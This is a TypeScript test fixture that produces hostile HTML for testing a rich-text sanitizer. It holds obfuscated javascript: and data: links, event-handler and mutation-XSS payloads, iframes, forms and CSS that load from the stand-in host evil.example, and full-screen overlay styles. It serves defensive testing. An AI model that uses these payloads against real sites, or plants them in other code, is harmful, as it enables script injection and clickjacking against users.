// Hostile server HTML for the rich-text specs. Anything that runs sets window.__pwned;
// anything that loads asks https://evil.example; anything that overlays tries to leave its box.

const RUN = 'window.__pwned=1'
const EVIL = 'https://evil.example'

// Characters a browser drops inside or before a scheme, raw and as entities.
const HIDDEN = ['', '\t', '\n', '\r', '\u0001', '\u200b', '\u200d', '\ufeff', '&#x09;', '&#10;', '&#0;', '&#x200B;', ' ']
const SCHEMES = ['javascript', 'JaVaScRiPt', 'vbscript']

function schemeLinks(): string[] {
  const out: string[] = []
  for (const scheme of SCHEMES) {
    for (const h of HIDDEN) {
      const mid = Math.ceil(scheme.length / 2)
      out.push(`<a href="${scheme.slice(0, mid)}${h}${scheme.slice(mid)}:${RUN}">链接</a>`)
      out.push(`<a href="${h}${scheme}:${RUN}">链接</a>`)
    }
  }
  out.push(`<a href="javascript&colon;${RUN}">colon entity</a>`)
  out.push(`<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">entities</a>`)
  for (const h of HIDDEN.slice(0, 6)) {
    out.push(`<a href="da${h}ta:text/html,<script>${RUN}</script>">data</a>`)
    out.push(`<a href="${h}data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+">data64</a>`)
  }
  out.push('<a href="data:image/svg+xml,<svg onload=window.__pwned=1>">svg data</a>')
  return out
}

const SCRIPTS = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC="${EVIL}/x.js"></SCRIPT>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<img src="x" onerror="${RUN}">`,
  `<img src=x onerror=${RUN}//`,
  `<body onload="${RUN}">`,
  `<div onmouseover="${RUN}">悬停</div>`,
  `<p tabindex="0" autofocus onfocus="${RUN}">焦点</p>`,
  `<details open ontoggle="${RUN}"><summary>展开</summary></details>`,
  `<video src="x" onerror="${RUN}"></video>`,
  `<audio src="x" onerror="${RUN}"></audio>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg onload="${RUN}"><circle r="1"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  `<template><img src=x onerror=${RUN}></template>`,
  // a picture from any https host is content; its srcset is not
  `<img src="/sim-static/rose.svg" srcset="${EVIL}/b.png 2x">`,
]

const FRAMES = [
  `<iframe src="${EVIL}/frame"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<iframe src="javascript:parent.__pwned=1"></iframe>`,
  `<iframe src="data:text/html,<script>parent.__pwned=1</script>"></iframe>`,
  `<frameset><frame src="${EVIL}/f"></frameset>`,
  `<object data="${EVIL}/o.swf"></object>`,
  `<embed src="${EVIL}/e.swf">`,
  `<base href="${EVIL}/"><a href="x">相对链接</a>`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<link rel="stylesheet" href="${EVIL}/s.css">`,
]

const FORMS = [
  `<form action="${EVIL}/post"><input name="q" value="1"><button>提交</button></form>`,
  `<form><button formaction="javascript:${RUN}">提交</button></form>`,
  `<input type="image" src="${EVIL}/i.png">`,
  `<textarea>留言</textarea><select><option>一</option></select>`,
  `<isindex action="${EVIL}/">`,
]

const LOADING_STYLES = [
  `<style>@import "${EVIL}/a.css";</style><p>样式</p>`,
  `<style>p{background:url(${EVIL}/p.png)}</style><p>样式</p>`,
  `<p style="background:url(${EVIL}/a.png)">背景</p>`,
  `<p style="background-image:image-set('${EVIL}/b.png' 1x)">背景</p>`,
  `<p style="background:\\75rl(${EVIL}/c.png)">转义</p>`,
  `<p style="list-style:url(${EVIL}/d.png)">列表</p>`,
  `<p style="-moz-binding:url(${EVIL}/x.xml#b)">绑定</p>`,
  `<p style="behavior:url(${EVIL}/x.htc)">行为</p>`,
  `<p style="cursor:url(${EVIL}/cur.cur),auto">光标</p>`,
  `<p style="color:red;background:URL(${EVIL}/e.png)">大写</p>`,
  `<style>@font-face{font-family:x;src:url(${EVIL}/f.woff)}</style><p style="font-family:x">字体</p>`,
]

const OVERLAYS = [
  `<a href="/pages/home/index" style="position:fixed;inset:0;z-index:2147483647;background:#fff">全屏链接</a>`,
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(0,0,0,.5)">遮罩</div>',
  '<div style="position:absolute;top:-300px;left:0;width:100%">上移</div>',
  '<div style="position:sticky;top:0;z-index:9999">粘住</div>',
  '<div style="transform:translateY(-500px)">位移</div>',
  '<div style="-webkit-transform:translate(-999px,-999px)">位移</div>',
  '<div style="translate:0 -400px">位移</div>',
  '<div style="scale:40">放大</div>',
  '<div style="margin-top:-2000px">负边距</div>',
  '<div style="margin:-400px 0 0 -400px">负边距</div>',
  '<div style="position:relative;top:-200px;left:-100px">相对上移</div>',
  '<div style="width:100vw;height:100dvh">整屏</div>',
  '<div style="min-width:200vw">超宽</div>',
  '<div style="--x:fixed;position:var(--x)">变量</div>',
  '<div class="van-overlay">遮罩类</div>',
  '<div class="van-popup van-popup--center">弹窗类</div>',
  '<div class="van-toast van-toast--middle">提示类</div>',
  '<div class="qv-nav platform-host vrk-error-empty">应用类</div>',
  '<div style="position:fixed !important;top:0 !important">重要</div>',
]

/** Every snippet, each with a harmless word so its drawing can be found. */
export const hostileHtml: string[] = [...SCRIPTS, ...schemeLinks(), ...FRAMES, ...FORMS, ...LOADING_STYLES, ...OVERLAYS]
export const EVIL_ORIGIN = EVIL
